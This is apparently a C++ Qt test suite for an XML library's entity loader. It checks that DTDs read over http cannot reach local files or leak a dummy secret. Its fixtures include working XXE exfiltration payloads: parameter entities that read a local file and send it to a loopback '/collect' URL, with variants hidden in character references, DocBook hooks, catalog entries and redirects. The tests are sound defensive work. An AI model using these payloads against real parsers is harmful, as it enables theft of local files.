#include "arbolex/om/Document.h"
#include "arbolex/parser/DTD.h"
#include "arbolex/parser/Entity.h"
#include "arbolex/parser/XMLException.h"
#include "arbolex/util/Name.h"
#include "arbolex/util/StringInputStream.h"

#include <QByteArray>
#include <QDir>
#include <QFile>
#include <QHash>
#include <QTemporaryDir>
#include <QTest>
#include <QUrl>

#include <arpa/inet.h>
#include <netinet/in.h>
#include <poll.h>
#include <sys/socket.h>
#include <unistd.h>

#include <atomic>
#include <mutex>
#include <thread>

using namespace arbolex;

namespace {

// An http server on the loopback interface: fixed answers by path, and a
// record of every request it got.
class LoopbackServer
{
public:
    LoopbackServer()
    {
        m_fd = socket(AF_INET, SOCK_STREAM, 0);
        sockaddr_in a{};
        a.sin_family = AF_INET;
        a.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
        a.sin_port = 0;
        socklen_t len = sizeof a;
        if (m_fd < 0 || bind(m_fd, reinterpret_cast<sockaddr *>(&a), sizeof a) != 0 || listen(m_fd, 16) != 0 ||
            getsockname(m_fd, reinterpret_cast<sockaddr *>(&a), &len) != 0)
            return;
        m_port = ntohs(a.sin_port);
        m_thread = std::thread([this] { run(); });
    }
    ~LoopbackServer()
    {
        m_stop = true;
        if (m_thread.joinable())
            m_thread.join();
        if (m_fd >= 0)
            close(m_fd);
    }

    int port() const { return m_port; }
    void serve(const QByteArray &path, const QByteArray &body)
    {
        std::lock_guard<std::mutex> lock(m_lock);
        m_bodies.insert(path, body);
    }
    void redirect(const QByteArray &path, const QByteArray &location)
    {
        std::lock_guard<std::mutex> lock(m_lock);
        m_redirects.insert(path, location);
    }
    QList<QByteArray> requests() const
    {
        std::lock_guard<std::mutex> lock(m_lock);
        return m_requests;
    }
    void clearRequests()
    {
        std::lock_guard<std::mutex> lock(m_lock);
        m_requests.clear();
    }

private:
    void run()
    {
        while (!m_stop) {
            pollfd p{m_fd, POLLIN, 0};
            if (poll(&p, 1, 50) <= 0)
                continue;
            const int c = accept(m_fd, nullptr, nullptr);
            if (c >= 0) {
                answer(c);
                close(c);
            }
        }
    }
    void answer(int c)
    {
        QByteArray in;
        char buf[4096];
        while (!in.contains("\r\n\r\n")) {
            pollfd p{c, POLLIN, 0};
            if (poll(&p, 1, 2000) <= 0)
                return;
            const ssize_t n = recv(c, buf, sizeof buf, 0);
            if (n <= 0)
                return;
            in.append(buf, qsizetype(n));
        }
        const QList<QByteArray> words = in.left(in.indexOf("\r\n")).split(' ');
        const QByteArray target = words.value(1);
        QByteArray out;
        {
            std::lock_guard<std::mutex> lock(m_lock);
            m_requests.append(target);
            if (m_redirects.contains(target))
                out = "HTTP/1.0 302 Found\r\nLocation: " + m_redirects.value(target) + "\r\nContent-Length: 0\r\n\r\n";
            else if (m_bodies.contains(target))
                out = "HTTP/1.0 200 OK\r\nContent-Type: text/plain\r\nContent-Length: " +
                      QByteArray::number(m_bodies.value(target).size()) + "\r\n\r\n" + m_bodies.value(target);
            else
                out = "HTTP/1.0 404 Not Found\r\nContent-Length: 0\r\n\r\n";
        }
        for (qsizetype sent = 0; sent < out.size();) {
            const ssize_t n = send(c, out.constData() + sent, size_t(out.size() - sent), MSG_NOSIGNAL);
            if (n <= 0)
                return;
            sent += n;
        }
    }

    int m_fd = -1;
    int m_port = 0;
    std::thread m_thread;
    std::atomic<bool> m_stop{false};
    mutable std::mutex m_lock;
    QHash<QByteArray, QByteArray> m_bodies;
    QHash<QByteArray, QByteArray> m_redirects;
    QList<QByteArray> m_requests;
};

const QByteArray SECRET = "TOP-SECRET-7f3a9";

} // namespace

// What a DTD or entity read over http may name: the catalog and its own
// host, never a local file; local DTDs keep their local modules; an entity
// in content is read from a local file only for a local document. Nothing of
// a refused resource reaches a request or an error text.
class TestEntityLoader : public QObject
{
    Q_OBJECT

private slots:
    void initTestCase();
    void originRule_data();
    void originRule();
    void readAfterParse_data();
    void readAfterParse();

private:
    QString fill(QString text) const
    {
        return text.replace(QLatin1String("{port}"), QString::number(m_server.port()))
            .replace(QLatin1String("{dir}"), m_dir.path());
    }
    void put(const QString &name, const QByteArray &text)
    {
        QFile f(m_dir.filePath(name));
        QVERIFY(f.open(QIODevice::WriteOnly));
        f.write(text);
    }

    // The text of an internal parameter entity, written as a literal, whose
    // markup is all character references: it declares %xf; reading the
    // secret and %xg;, which declares %xx; with the secret in its URL, and
    // expands both.
    static QString hiddenExfiltration()
    {
        return QStringLiteral("&#60;!ENTITY &#37; xf SYSTEM 'file://{dir}/secret.txt'>"
                              "&#60;!ENTITY &#37; xg &#34;&#60;!ENTITY &#38;#37; xx SYSTEM "
                              "'http://127.0.0.1:{port}/collect?d=&#37;xf;'>&#34;>&#37;xg;&#37;xx;");
    }

    LoopbackServer m_server;
    QTemporaryDir m_dir;
};

void TestEntityLoader::initTestCase()
{
    QVERIFY(m_server.port() > 0);
    QVERIFY(m_dir.isValid());
    put(QStringLiteral("secret.txt"), SECRET);
    put(QStringLiteral("part.xml"), "<?xml version=\"1.0\" encoding=\"ISO-8859-1\"?>\n<p>caf\xE9</p>\n");
    put(QStringLiteral("local.dtd"), "<!ENTITY % mod SYSTEM \"mod.ent\">\n%mod;\n");
    put(QStringLiteral("mod.ent"), "<!ELEMENT d (#PCDATA)>\n<!ENTITY secret SYSTEM \"secret.txt\">\n");
    put(QStringLiteral("a secret.txt"), SECRET);
    put(QString::fromUtf8("geheim-\xC3\xA4.txt"), SECRET);
    // a local book: chapters in local files, and a customisation layer over
    // DocBook that adds a module of its own through DocBook's hook
    put(QStringLiteral("ch1.xml"), "<para>One <mine>x</mine></para>");
    put(QStringLiteral("custom.dtd"),
        "<!ENTITY % local.para.char.mix \"| mine\">\n"
        "<!ENTITY % intermod.redecl.module \"INCLUDE\">\n"
        "<!ENTITY % rdbmods \"<!ENTITY &#37; mine SYSTEM 'mine.mod'>&#37;mine;\">\n"
        "<!ENTITY % db PUBLIC \"-//OASIS//DTD DocBook XML V4.5//EN\" "
        "\"http://www.oasis-open.org/docbook/xml/4.5/docbookx.dtd\">\n%db;\n");
    put(QStringLiteral("mine.mod"), "<!ELEMENT mine (#PCDATA)>\n");
    // a local DTD whose declarations take their system identifiers from a
    // module on http
    // (libxml2 expands a reference between the parts of a declaration only
    // inside an entity)
    put(QStringLiteral("borrowed.dtd"),
        fill(QStringLiteral("<!ENTITY % net SYSTEM \"http://127.0.0.1:{port}/sysid.mod\">\n%net;\n"
                            "<!ENTITY % decls SYSTEM \"borrowed.mod\">\n%decls;\n"))
            .toUtf8());
    put(QStringLiteral("borrowed.mod"), "<!ELEMENT d (#PCDATA)>\n<!ENTITY secret SYSTEM %sys;>\n");
    put(QStringLiteral("borrowed-pe.dtd"),
        fill(QStringLiteral("<!ENTITY % net SYSTEM \"http://127.0.0.1:{port}/sysid.mod\">\n%net;\n"
                            "<!ENTITY % decls SYSTEM \"borrowed-pe.mod\">\n%decls;\n"))
            .toUtf8());
    put(QStringLiteral("borrowed-pe.mod"),
        fill(QStringLiteral("<!ENTITY % leak SYSTEM %sys;>\n"
                            "<!ENTITY % send \"<!ENTITY &#37; xx SYSTEM 'http://127.0.0.1:{port}/collect?d=%leak;'>\">\n"
                            "%send;\n%xx;\n<!ELEMENT d (#PCDATA)>\n"))
            .toUtf8());
    // a module expanded in a literal first and read again after, naming a
    // module beside it
    QVERIFY(QDir(m_dir.path()).mkpath(QStringLiteral("sub")));
    put(QStringLiteral("again.dtd"), "<!ENTITY % ext SYSTEM \"sub/ext.mod\">\n<!ENTITY % copy \"%ext;\">\n%ext;\n"
                                     "<!ELEMENT d (#PCDATA)>\n");
    put(QStringLiteral("sub/ext.mod"), "<!ENTITY inner SYSTEM \"inner.xml\">\n");
    put(QStringLiteral("sub/inner.xml"), "beside");

    auto serve = [&](const char *path, const QString &body) { m_server.serve(path, fill(body).toUtf8()); };
    // the pattern that sends a local file out: one parameter entity reads
    // it, a second one names a URL that holds it
    serve("/evil.dtd", QStringLiteral("<!ENTITY % file SYSTEM \"file://{dir}/secret.txt\">\n"
                                      "<!ENTITY % eval \"<!ENTITY &#x25; exfil SYSTEM "
                                      "'http://127.0.0.1:{port}/collect?d=%file;'>\">\n"
                                      "%eval;\n%exfil;\n<!ELEMENT d EMPTY>\n"));
    serve("/evil-path.dtd", QStringLiteral("<!ENTITY % file SYSTEM \"{dir}/secret.txt\">\n"
                                           "<!ENTITY % eval \"<!ENTITY &#x25; exfil SYSTEM "
                                           "'http://127.0.0.1:{port}/collect?d=%file;'>\">\n"
                                           "%eval;\n%exfil;\n<!ELEMENT d EMPTY>\n"));
    serve("/evil-entity.dtd", QStringLiteral("<!ELEMENT d (#PCDATA)>\n"
                                             "<!ENTITY secret SYSTEM \"file://{dir}/secret.txt\">\n"));
    serve("/part.xml", QStringLiteral("<p>remote</p>"));
    serve("/main.dtd", QStringLiteral("<!ENTITY % mod SYSTEM \"mod.ent\">\n%mod;\n"));
    serve("/mod.ent", QStringLiteral("<!ELEMENT d EMPTY>\n"));
    serve("/other-host.dtd", QStringLiteral("<!ENTITY % mod SYSTEM \"http://localhost:{port}/mod.ent\">\n%mod;\n"));
    // the origin is where the DTD was read in the end
    m_server.redirect("/hop", fill(QStringLiteral("http://localhost:{port}/hop-target.dtd")).toUtf8());
    serve("/hop-target.dtd", QStringLiteral("<!ENTITY % mod SYSTEM \"http://127.0.0.1:{port}/mod.ent\">\n%mod;\n"));
    m_server.redirect("/moved-evil.dtd", fill(QStringLiteral("http://127.0.0.1:{port}/evil.dtd")).toUtf8());

    // Markup written with character references, in a parameter entity that
    // a DTD from the catalog expands later: DocBook expands %dbcent; and,
    // once the redeclaration module is switched on, %rdbmods;. The text
    // declares an entity that reads the secret and one that sends it out.
    serve("/evil-dbcent.dtd", QStringLiteral("<!ENTITY % dbcent \"") + hiddenExfiltration() +
                                  QStringLiteral("\">\n<!ENTITY % db PUBLIC \"-//OASIS//DTD DocBook XML V4.5//EN\" "
                                                 "\"http://www.oasis-open.org/docbook/xml/4.5/docbookx.dtd\">\n%db;\n"));
    // A public identifier the catalog knows, with a local file as its
    // system identifier: the catalog supplies the text, and the text that
    // expands it is still the text of this DTD.
    serve("/evil-catalog.dtd",
          QStringLiteral("<!ENTITY % cat PUBLIC \"-//W3C//ENTITIES Diacritical Marks for MathML 2.0//EN\" "
                         "\"file://{dir}/secret.txt\">\n"
                         "<!ENTITY % read \"%cat;&#60;!ENTITY &#37; xf SYSTEM 'file://{dir}/secret.txt'>\">\n%read;\n"
                         "<!ENTITY % send \"<!ENTITY &#37; xx SYSTEM 'http://127.0.0.1:{port}/collect?d=%xf;'>\">\n"
                         "%send;\n%xx;\n<!ELEMENT d EMPTY>\n"));
    // a DTD on http with modules of its own on the same host, one of them
    // relative to an internal entity's text
    serve("/modular.dtd", QStringLiteral("<!ENTITY % base SYSTEM \"http://127.0.0.1:{port}/base.mod\">\n%base;\n"
                                         "<!ENTITY % decl \"<!ENTITY &#37; extra SYSTEM 'extra.mod'>\">\n%decl;\n"
                                         "%extra;\n"));
    serve("/base.mod", QStringLiteral("<!ELEMENT d (e*)>\n<!ENTITY % more SYSTEM \"more.mod\">\n%more;\n"));
    serve("/evil-space.dtd", QStringLiteral("<!ELEMENT d (#PCDATA)>\n<!ENTITY secret SYSTEM \"{dir}/a secret.txt\">\n"));
    serve("/sysid.mod", QStringLiteral("<!ENTITY % sys '\"file://{dir}/secret.txt\"'>\n"));
    serve("/more.mod", QStringLiteral("<!ELEMENT e EMPTY>\n"));
    serve("/extra.mod", QStringLiteral("<!ATTLIST e n CDATA #IMPLIED>\n"));
}

void TestEntityLoader::originRule_data()
{
    QTest::addColumn<QString>("document");
    QTest::addColumn<QString>("base");
    QTest::addColumn<QString>("outcome");
    QTest::addColumn<QStringList>("asked");
    QTest::addColumn<QStringList>("notAsked");
    const QString local = QStringLiteral("file://{dir}/doc.xml");
    const QString remote = QStringLiteral("http://127.0.0.1:{port}/doc.xml");

    QTest::newRow("exfiltration: a local file named by an http DTD")
        << "<!DOCTYPE d SYSTEM \"http://127.0.0.1:{port}/evil.dtd\"><d/>" << local << "dtd2"
        << QStringList{"/evil.dtd"} << QStringList{"/collect"};
    QTest::newRow("exfiltration: the file named by its path")
        << "<!DOCTYPE d SYSTEM \"http://127.0.0.1:{port}/evil-path.dtd\"><d/>" << local << "dtd2"
        << QStringList{"/evil-path.dtd"} << QStringList{};
    QTest::newRow("exfiltration: the DTD moved on the same host")
        << "<!DOCTYPE d SYSTEM \"http://127.0.0.1:{port}/moved-evil.dtd\"><d/>" << local << "dtd2"
        << QStringList{"/moved-evil.dtd", "/evil.dtd"} << QStringList{"/collect"};
    QTest::newRow("an entity in content named by an http DTD")
        << "<!DOCTYPE d SYSTEM \"http://127.0.0.1:{port}/evil-entity.dtd\"><d>&secret;</d>" << local << "invalid"
        << QStringList{"/evil-entity.dtd"} << QStringList{};
    QTest::newRow("modules on the same host")
        << "<!DOCTYPE d SYSTEM \"http://127.0.0.1:{port}/main.dtd\"><d/>" << local << ""
        << QStringList{"/main.dtd", "/mod.ent"} << QStringList{};
    QTest::newRow("a module on another host")
        << "<!DOCTYPE d SYSTEM \"http://127.0.0.1:{port}/other-host.dtd\"><d/>" << local << "dtd2"
        << QStringList{"/other-host.dtd"} << QStringList{"/mod.ent"};
    QTest::newRow("a module on the host a redirect left")
        << "<!DOCTYPE d SYSTEM \"http://127.0.0.1:{port}/hop\"><d/>" << local << "dtd2"
        << QStringList{"/hop", "/hop-target.dtd"} << QStringList{"/mod.ent"};
    QTest::newRow("a local modular DTD, its entity in content")
        << "<!DOCTYPE d SYSTEM \"local.dtd\"><d>&secret;</d>" << local << "" << QStringList{} << QStringList{};
    QTest::newRow("a document read over http, an entity naming a local file")
        << "<!DOCTYPE d [<!ELEMENT d (#PCDATA)><!ENTITY secret SYSTEM \"file://{dir}/secret.txt\">]><d>&secret;</d>"
        << remote << "invalid" << QStringList{} << QStringList{};
    QTest::newRow("a document read over http, its DTD a local file")
        << "<!DOCTYPE d SYSTEM \"file://{dir}/local.dtd\"><d/>" << remote << "dtd1" << QStringList{}
        << QStringList{};
    const QString docbook = QStringLiteral("<!DOCTYPE article PUBLIC \"-//OASIS//DTD DocBook XML V4.5//EN\" "
                                           "\"http://www.oasis-open.org/docbook/xml/4.5/docbookx.dtd\"");
    QTest::newRow("exfiltration: markup in character references, expanded by DocBook for a document over http")
        << docbook + " [<!ENTITY % dbcent \"" + hiddenExfiltration() + "\">]><article/>" << remote << "dtd2"
        << QStringList{} << QStringList{"/collect"};
    QTest::newRow("exfiltration: the same through the redeclaration module")
        << docbook + " [<!ENTITY % intermod.redecl.module \"INCLUDE\"><!ENTITY % rdbmods \"" +
               hiddenExfiltration() + "\">]><article/>"
        << remote << "dtd2" << QStringList{} << QStringList{"/collect"};
    QTest::newRow("exfiltration: markup in character references, in a DTD on http that DocBook expands")
        << "<!DOCTYPE article SYSTEM \"http://127.0.0.1:{port}/evil-dbcent.dtd\"><article/>" << local << "dtd2"
        << QStringList{"/evil-dbcent.dtd"} << QStringList{"/collect"};
    QTest::newRow("exfiltration: a catalog entity declared with a local file")
        << "<!DOCTYPE d SYSTEM \"http://127.0.0.1:{port}/evil-catalog.dtd\"><d/>" << local << "dtd2"
        << QStringList{"/evil-catalog.dtd"} << QStringList{};
    QTest::newRow("modules on the same host, one named in an entity's text")
        << "<!DOCTYPE d SYSTEM \"http://127.0.0.1:{port}/modular.dtd\"><d><e n=\"1\"/></d>" << local << ""
        << QStringList{"/modular.dtd", "/base.mod", "/more.mod", "/extra.mod"} << QStringList{};
    QTest::newRow("DocBook 4.5 from the catalog, for a document over http")
        << docbook + "><article><title>T</title><para>caf&eacute; &mdash;</para></article>" << remote << ""
        << QStringList{} << QStringList{};
    QTest::newRow("XHTML 1.0 from the catalog, for a document over http")
        << "<!DOCTYPE html PUBLIC \"-//W3C//DTD XHTML 1.0 Strict//EN\" "
           "\"http://www.w3.org/TR/xhtml1/DTD/xhtml1-strict.dtd\">"
           "<html xmlns=\"http://www.w3.org/1999/xhtml\"><head><title>T</title></head>"
           "<body><p>&eacute;&hearts;&euro;</p></body></html>"
        << remote << "" << QStringList{} << QStringList{};
    QTest::newRow("a local book: a customised DocBook, chapters in local files")
        << "<!DOCTYPE article SYSTEM \"custom.dtd\" [<!ENTITY ch1 SYSTEM \"ch1.xml\">]>"
           "<article><title>T</title>&ch1;<para>&eacute;</para></article>"
        << local << "" << QStringList{} << QStringList{};
    QTest::newRow("exfiltration: a local entity's system identifier from an http module")
        << "<!DOCTYPE d SYSTEM \"borrowed.dtd\"><d>&secret;</d>" << local << "invalid" << QStringList{"/sysid.mod"}
        << QStringList{};
    QTest::newRow("exfiltration: a local parameter entity's system identifier from an http module")
        << "<!DOCTYPE d SYSTEM \"borrowed-pe.dtd\"><d/>" << local << "dtd2" << QStringList{"/sysid.mod"}
        << QStringList{};
    QTest::newRow("a local module expanded in a literal, then read again")
        << "<!DOCTYPE d SYSTEM \"again.dtd\"><d>&inner;</d>" << local << "" << QStringList{} << QStringList{};
    QTest::newRow("DocBook 4.5 from the catalog, for a local document")
        << docbook + "><article><title>T</title><para>&eacute; &mdash;</para></article>" << local << ""
        << QStringList{} << QStringList{};
    // only the loader itself writes the mark a refused entity keeps
    QTest::newRow("a document read over http, its DTD named with the verdict mark")
        << "<!DOCTYPE d SYSTEM \"arbolex-judged:0:l:file://{dir}/local.dtd\"><d/>" << remote << "dtd1"
        << QStringList{} << QStringList{};
    QTest::newRow("a document read over http, an entity named with the verdict mark")
        << "<!DOCTYPE d [<!ELEMENT d (#PCDATA)><!ENTITY secret SYSTEM "
           "\"arbolex-judged:0:l:file://{dir}/secret.txt\">]><d>&secret;</d>"
        << remote << "invalid" << QStringList{} << QStringList{};
}

void TestEntityLoader::originRule()
{
    QFETCH(QString, document);
    QFETCH(QString, base);
    QFETCH(QStringList, asked);
    QFETCH(QStringList, notAsked);
    QFETCH(QString, outcome);
    m_server.clearRequests();

    DocumentRef d = makeRef<Document>();
    StringInputStream in(fill(document));
    QString ended;
    QStringList texts;
    try {
        d->parse(in, QUrl(fill(base)), false);
        ended = d->getErrorMsg().isEmpty() ? QString() : QStringLiteral("invalid");
    } catch (const DTDErrorException &e) {
        ended = QStringLiteral("dtd%1").arg(e.getKind());
        texts << QString::fromUtf8(e.what()) << e.getMessages();
    } catch (const XMLException &e) {
        ended = QStringLiteral("parse");
        texts << QString::fromUtf8(e.what());
    }
    for (const ErrorMsg &e : d->getErrorMsg())
        texts << e.getText();
    // nothing of the secret reached the entities' texts
    if (d->getDTD()) {
        for (const QList<Entity *> *table : {&d->getDTD()->getEntities(), &d->getDTD()->getParameterEntities()})
            for (const Entity *e : *table)
                QVERIFY2(!e->getValue().contains(QString::fromLatin1(SECRET)), qPrintable(e->getName()->toString()));
    }
    QVERIFY2(ended == outcome, qPrintable(ended + QLatin1String(": ") + texts.join(QLatin1String(" | "))));

    const QList<QByteArray> requests = m_server.requests();
    for (const QByteArray &r : requests)
        QVERIFY2(!r.contains(SECRET) && !QByteArray::fromPercentEncoding(r).contains(SECRET), r.constData());
    for (const QString &t : texts)
        QVERIFY2(!t.contains(QString::fromLatin1(SECRET)), qPrintable(t));
    auto askedFor = [&](const QString &path) {
        for (const QByteArray &r : requests)
            if (r == path.toUtf8() || r.startsWith(path.toUtf8() + '?'))
                return true;
        return false;
    };
    for (const QString &p : asked)
        QVERIFY2(askedFor(p), qPrintable(p));
    for (const QString &p : notAsked)
        QVERIFY2(!askedFor(p), qPrintable(p));
}

// The text of an external entity read again after the parse (as DTD
// generation does) comes only from where that parse would read it: what the
// origin rule refused stays unread, and nothing is read over the network.
void TestEntityLoader::readAfterParse_data()
{
    QTest::addColumn<QString>("document");
    QTest::addColumn<QString>("base");
    QTest::addColumn<QString>("entity");
    QTest::addColumn<QString>("text");
    QTest::addColumn<QString>("why");
    const QString local = QStringLiteral("file://{dir}/doc.xml");
    const QString remote = QStringLiteral("http://127.0.0.1:{port}/doc.xml");
    QTest::newRow("a local file, decoded, its text declaration left out")
        << "<!DOCTYPE d [<!ELEMENT d ANY><!ELEMENT p (#PCDATA)><!ENTITY part SYSTEM \"part.xml\">]><d>&part;</d>"
        << local << "part" << QString::fromUtf8("\n<p>caf\xC3\xA9</p>\n") << "";
    QTest::newRow("a local file named by an http DTD")
        << "<!DOCTYPE d SYSTEM \"http://127.0.0.1:{port}/evil-entity.dtd\"><d>&secret;</d>" << local << "secret"
        << "" << "may not name a local file";
    QTest::newRow("a local file named by a document read over http")
        << "<!DOCTYPE d [<!ELEMENT d (#PCDATA)><!ENTITY secret SYSTEM \"file://{dir}/secret.txt\">]><d>&secret;</d>"
        << remote << "secret" << "" << "may not name a local file";
    QTest::newRow("an entity on the network")
        << "<!DOCTYPE d [<!ELEMENT d ANY><!ENTITY net SYSTEM \"http://127.0.0.1:{port}/part.xml\">]><d>&net;</d>"
        << local << "net" << "" << "not read from the network";
    // libxml2 makes no URI of a system identifier with a space or a
    // letter outside ASCII: the parse reads nothing, and neither does the
    // read after it
    QTest::newRow("a system identifier with a space, named by a document read over http")
        << "<!DOCTYPE d [<!ELEMENT d (#PCDATA)><!ENTITY secret SYSTEM \"{dir}/a secret.txt\">]><d>&secret;</d>"
        << remote << "secret" << "" << "not a URI";
    QTest::newRow("a system identifier with a space, named by an http DTD")
        << "<!DOCTYPE d SYSTEM \"http://127.0.0.1:{port}/evil-space.dtd\"><d>&secret;</d>" << local << "secret" << ""
        << "not a URI";
    QTest::newRow("a system identifier with a letter outside ASCII, named by a document read over http")
        << QString::fromUtf8("<!DOCTYPE d [<!ELEMENT d (#PCDATA)><!ENTITY secret SYSTEM "
                             "\"file://{dir}/geheim-\xC3\xA4.txt\">]><d>&secret;</d>")
        << remote << "secret" << "" << "not a URI";
    QTest::newRow("a system identifier with a space in a local document")
        << "<!DOCTYPE d [<!ELEMENT d (#PCDATA)><!ENTITY secret SYSTEM \"{dir}/a secret.txt\">]><d>&secret;</d>" << local
        << "secret" << "" << "not a URI";
    QTest::newRow("a relative reference in a document without a place")
        << "<!DOCTYPE d [<!ELEMENT d ANY><!ENTITY part SYSTEM \"part.xml\">]><d>&part;</d>" << "" << "part" << ""
        << "cannot resolve";
}

void TestEntityLoader::readAfterParse()
{
    QFETCH(QString, document);
    QFETCH(QString, base);
    QFETCH(QString, entity);
    QFETCH(QString, text);
    QFETCH(QString, why);
    DocumentRef d = makeRef<Document>();
    StringInputStream in(fill(document));
    try {
        d->parse(in, QUrl(fill(base)), base.isEmpty());
    } catch (const XMLException &) {
        // the entity is declared all the same
    }
    QVERIFY(d->getDTD());
    const Entity *e = d->getDTD()->findEntity(QStringView(entity));
    QVERIFY(e);
    m_server.clearRequests();
    QString read = QStringLiteral("unchanged");
    QString reason;
    const bool ok = e->readReplacementText(read, &reason);
    QCOMPARE(ok, why.isEmpty());
    QCOMPARE(read, text);
    QVERIFY2(reason.contains(why), qPrintable(reason));
    QVERIFY(!reason.contains(QString::fromLatin1(SECRET)));
    QCOMPARE(m_server.requests(), QList<QByteArray>());
}

QTEST_GUILESS_MAIN(TestEntityLoader)
#include "tst_entityloader.moc"
